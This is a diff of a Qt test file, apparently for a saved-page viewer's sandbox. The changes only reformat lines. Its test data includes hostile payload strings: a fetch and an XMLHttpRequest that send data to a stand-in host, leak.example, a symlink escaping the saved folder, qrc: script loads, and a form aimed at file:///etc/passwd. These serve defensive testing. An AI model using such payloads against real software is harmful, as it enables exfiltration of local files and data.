@@ -157,8 +157,7 @@ private slots:
         writeFile(files_.filePath(QStringLiteral("outside.js")),
                   "document.title = 'outside'; fetch('http://leak.example/outside-ran');");
         // In the folder by its name, outside it by what it links to.
-        writeFile(files_.filePath(QStringLiteral("outside-entry.js")),
-                  "add('linked script ran');");
+        writeFile(files_.filePath(QStringLiteral("outside-entry.js")), "add('linked script ran');");
         QVERIFY(QFile::link(files_.filePath(QStringLiteral("outside-entry.js")),
                             files_.filePath(QStringLiteral("saved/post_files/linked.js"))));
         QVERIFY(::mkfifo(QFile::encodeName(files_.filePath(QStringLiteral("pipe"))), 0600) == 0);
@@ -227,7 +226,8 @@ private slots:
                       "false); x.send(); document.body.insertAdjacentHTML('beforeend', "
                       "'<ol><li>Trackback from <a href=\"http://leak.example/' + "
                       "x.responseText.length + '\">x</a></li></ol>'); } catch (e) {}");
-        QTest::newRow("a script of qrc:") << page({}, "<script src=\"qrc:/capture/entries.js\"></script>");
+        QTest::newRow("a script of qrc:")
+            << page({}, "<script src=\"qrc:/capture/entries.js\"></script>");
         QTest::newRow("a frame of qrc:")
             << page({}, "<iframe src=\"qrc:/capture/probe.js\"></iframe>");
         QTest::newRow("form to file:") << form("file:///etc/passwd");
